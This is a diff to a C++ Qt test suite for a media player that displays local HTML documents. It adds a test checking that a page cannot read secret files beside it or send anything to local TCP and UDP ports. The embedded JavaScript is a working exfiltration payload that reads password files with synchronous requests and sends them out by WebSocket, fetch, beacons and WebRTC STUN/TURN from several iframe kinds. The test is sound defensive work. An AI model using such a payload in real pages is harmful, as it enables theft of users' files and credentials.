@@ -1,7 +1,8 @@
 // The real player showing local HTML documents and web pages, seen from a local web site, its
 // screen and its day log: a document shows itself and the picture beside it and reaches nothing else
 // (no other file, no network, WebSocket included); run as root without being told how to start the
-// web engine, the player keeps walking; a page's start line is written when the page draws.
+// web engine, the player keeps walking; a page's start line is written when the page shows; a
+// document reads no secret beside it.
 #include "JovConfig.h"
 #include "PlayerProcess.h"
 #include "PlayerWalk.h"
@@ -19,6 +20,10 @@
 #include <QProcess>
 #include <QRegularExpression>
 #include <QScreen>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QNetworkDatagram>
+#include <QUdpSocket>
 #include <QUrl>
 #include <QtTest>
 
@@ -113,6 +118,79 @@ int startLines(const QString &name)
             ++count;
     }
     return count;
+}
+
+// A document in a folder of secrets: it reads what it can of the files beside it with synchronous
+// requests, then tries to reach the sink (TCP port) and the UDP port by every means a page has,
+// WebRTC with STUN and TURN included, from itself and from frames it makes (blank, srcdoc, data,
+// blob). It shows the picture beside it on the left and blue on the right, and the whole page red
+// when it read anything.
+QByteArray secretsDocument(const QStringList &names, quint16 tcpPort, quint16 udpPort)
+{
+    QByteArray page = R"HTML(<!DOCTYPE html><html><head><script>
+const found = [];
+for (const name of NAMES) {
+  try {
+    const x = new XMLHttpRequest();
+    x.open('GET', name, false);
+    x.send();
+    if (x.status === 200 && x.responseText.length > 0)
+      found.push(name + ': ' + x.responseText.slice(0, 200));
+  } catch (e) {}
+}
+const text = found.join('\n').slice(0, 200) || 'nothing';
+const sink = 'http://127.0.0.1:TCPPORT/leak/';
+try { const ws = new WebSocket('ws://127.0.0.1:TCPPORT/leak/ws'); ws.onopen = () => ws.send(text); } catch (e) {}
+try { fetch(sink + 'fetch?d=' + encodeURIComponent(text)).catch(() => {}); } catch (e) {}
+try { new Image().src = sink + 'image?d=' + encodeURIComponent(text); } catch (e) {}
+try { navigator.sendBeacon(sink + 'beacon', text); } catch (e) {}
+function rtc(w, text) {
+  window.keep = window.keep || [];
+  try {
+    const PC = w.RTCPeerConnection || w.webkitRTCPeerConnection;
+    const pc = new PC({ iceServers: [{ urls: 'stun:127.0.0.1:UDPPORT' },
+      { urls: 'turn:127.0.0.1:TCPPORT?transport=tcp', username: 'u', credential: text.slice(0, 50) }] });
+    pc.createDataChannel(text);
+    pc.createOffer().then(o => pc.setLocalDescription(o)).catch(() => {});
+    window.keep.push(pc);
+  } catch (e) {}
+}
+rtc(window, text);
+const framed = '<script>(' + rtc.toString() + ')(window, ' + JSON.stringify(text) + ');<\/script>';
+const blank = document.createElement('iframe');
+document.documentElement.appendChild(blank);
+rtc(blank.contentWindow, text);
+const srcdoc = document.createElement('iframe');
+srcdoc.srcdoc = framed;
+document.documentElement.appendChild(srcdoc);
+const data = document.createElement('iframe');
+data.src = 'data:text/html,' + encodeURIComponent(framed);
+document.documentElement.appendChild(data);
+const blob = document.createElement('iframe');
+blob.src = URL.createObjectURL(new Blob([framed], { type: 'text/html' }));
+document.documentElement.appendChild(blob);
+window.addEventListener('DOMContentLoaded', () => {
+  if (found.length)
+    document.getElementById('found').style.display = 'block';
+});
+</script></head>
+<body style="margin:0;background:#ffffff">
+<img src="pic.png" style="position:fixed;left:0;top:0;width:50%;height:100%">
+<div style="position:fixed;left:50%;top:0;width:50%;height:100%;background:#0000ff"></div>
+<div id="found" style="display:none;position:fixed;left:0;top:0;width:100%;height:100%;background:#ff0000;z-index:9"></div>
+</body></html>
+)HTML";
+    QByteArray list = "[";
+    for (const QString &name : names)
+        list += "'" + name.toUtf8() + "',";
+    list += "]";
+    return page.replace("NAMES", list).replace("TCPPORT", QByteArray::number(tcpPort)).replace("UDPPORT", QByteArray::number(udpPort));
+}
+
+// Start lines of every file.
+int allStartLines()
+{
+    return int(contentStartPaths(mainLog()).size());
 }
 
 QProcessEnvironment withoutSandboxSwitch()
@@ -262,9 +340,9 @@ private slots:
         QVERIFY(quitPlayer(player));
     }
 
-    // A page that draws at once and never finishes loading gets its start line; one whose site never
-    // answers drew nothing and gets none, and the walk goes on past it.
-    void startLineWhenThePageDraws()
+    // A page that draws at once and never finishes loading gets its start line when shown; so does one
+    // whose site never answers, which shows the background; the walk goes on past both.
+    void startLineWhenThePageShows()
     {
         PlayerWebSite site;
         QVERIFY(site.listen(QHostAddress::LocalHost));
@@ -279,9 +357,81 @@ private slots:
         QVERIFY(player.quit());
         qInfo("start lines: picture %d, endless page %d, silent page %d", startLines(QStringLiteral("a.png")),
               startLines(QStringLiteral("b-endless.url")), startLines(QStringLiteral("c-silent.url")));
-        QVERIFY(site.of(QStringLiteral("silent")).size() >= 2);
+        QVERIFY(!site.of(QStringLiteral("silent")).isEmpty());
         QVERIFY(startLines(QStringLiteral("b-endless.url")) >= 2);
-        QCOMPARE(startLines(QStringLiteral("c-silent.url")), 0);
+        QVERIFY(startLines(QStringLiteral("c-silent.url")) >= 2);
+    }
+
+    // A document beside link files written as HTML (an empty line, spaces round "="), a link file's
+    // login script, hidden files, a hard link to a link file and one to a file outside: it reads none
+    // of them, reaches neither the TCP nor the UDP port by any means (WebRTC with STUN and TURN
+    // included), and still shows the picture it names.
+    void documentReadsNoSecrets()
+    {
+        PlayerWebSite site;
+        QVERIFY(site.listen(QHostAddress::LocalHost));
+        QTcpServer sink;
+        QVERIFY(sink.listen(QHostAddress::LocalHost));
+        int connections = 0;
+        connect(&sink, &QTcpServer::newConnection, &sink, [&] {
+            while (QTcpSocket *socket = sink.nextPendingConnection()) {
+                ++connections;
+                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
+            }
+        });
+        QUdpSocket udp;
+        QVERIFY(udp.bind(QHostAddress::LocalHost, 0));
+        int datagrams = 0;
+        connect(&udp, &QUdpSocket::readyRead, &udp, [&] {
+            while (udp.hasPendingDatagrams()) {
+                udp.receiveDatagram();
+                ++datagrams;
+            }
+        });
+
+        const QByteArray page = site.url(QStringLiteral("page"), QStringLiteral("x")).toUtf8();
+        QVERIFY(writePicture(content(QStringLiteral("pic.png")), QColor(0, 255, 0)));
+        QVERIFY(TestSupport::writeFile(content(QStringLiteral("c.html")),
+            "[InternetShortcut]\n\nURL=" + page + "\n[Lumo]\nLoginUser=u1\nLoginPassword=PWC\n"));
+        QVERIFY(TestSupport::writeFile(content(QStringLiteral("d.htm")),
+            "[InternetShortcut]\nURL = " + page + "\n[Lumo]\nLoginPassword=PWD\n"));
+        QVERIFY(TestSupport::writeFile(content(QStringLiteral("j.url")),
+            "[InternetShortcut]\nURL=" + page + "\n[Lumo]\nRunScriptOnLoaded=login.js\n"));
+        QVERIFY(TestSupport::writeFile(content(QStringLiteral("login.js")), "var password = 'PWJ'; true;\n"));
+        QVERIFY(TestSupport::writeFile(content(QStringLiteral(".hidden.txt")), "PWH\n"));
+        QVERIFY(QDir().mkpath(content(QStringLiteral(".cfg"))));
+        QVERIFY(TestSupport::writeFile(content(QStringLiteral(".cfg/s.txt")), "PWS\n"));
+        QVERIFY(::link(QFile::encodeName(content(QStringLiteral("c.html"))).constData(),
+                       QFile::encodeName(content(QStringLiteral("k.txt"))).constData()) == 0);
+        const QString outside = m_dir.filePath(QStringLiteral("outside.txt"));
+        QVERIFY(TestSupport::writeFile(outside, "PWO\n"));
+        QVERIFY(::link(QFile::encodeName(outside).constData(),
+                       QFile::encodeName(content(QStringLiteral("o.txt"))).constData()) == 0);
+        // a plain text beside it is the document's to read
+        QVERIFY(TestSupport::writeFile(content(QStringLiteral("notes.txt")), "notes\n"));
+        QVERIFY(TestSupport::writeFile(content(QStringLiteral("a.html")),
+            secretsDocument({ QStringLiteral("c.html"), QStringLiteral("d.htm"), QStringLiteral("j.url"),
+                              QStringLiteral("login.js"), QStringLiteral(".hidden.txt"), QStringLiteral(".cfg/s.txt"),
+                              QStringLiteral("k.txt"), QStringLiteral("o.txt") },
+                            sink.serverPort(), udp.localPort())));
+
+        Player player;
+        QVERIFY(player.start(contentFolder(), 3000));
+        bool red = false;
+        QVERIFY(QTest::qWaitFor([&] {
+            const auto [left, right] = halves();
+            red = red || (left == QLatin1String("red") && right == QLatin1String("red"));
+            return red || (left == QLatin1String("green") && right == QLatin1String("blue"));
+        }, 120000));
+        // what the page sent on its way has arrived by the time it is seen on the next item
+        const int shown = startLines(QStringLiteral("a.html"));
+        QVERIFY(QTest::qWaitFor([&] { return allStartLines() > shown + 1 || player.processId() == 0; }, 60000));
+        QVERIFY(player.quit());
+        QVERIFY2(!red, "the document read a secret");
+        QVERIFY2(connections == 0 && datagrams == 0,
+                 qPrintable(QStringLiteral("%1 connections and %2 datagrams reached the ports").arg(connections).arg(datagrams)));
+        // the player itself played the HTML link files
+        QVERIFY(!site.of(QStringLiteral("page"), QStringLiteral("x")).isEmpty());
     }
 };
 
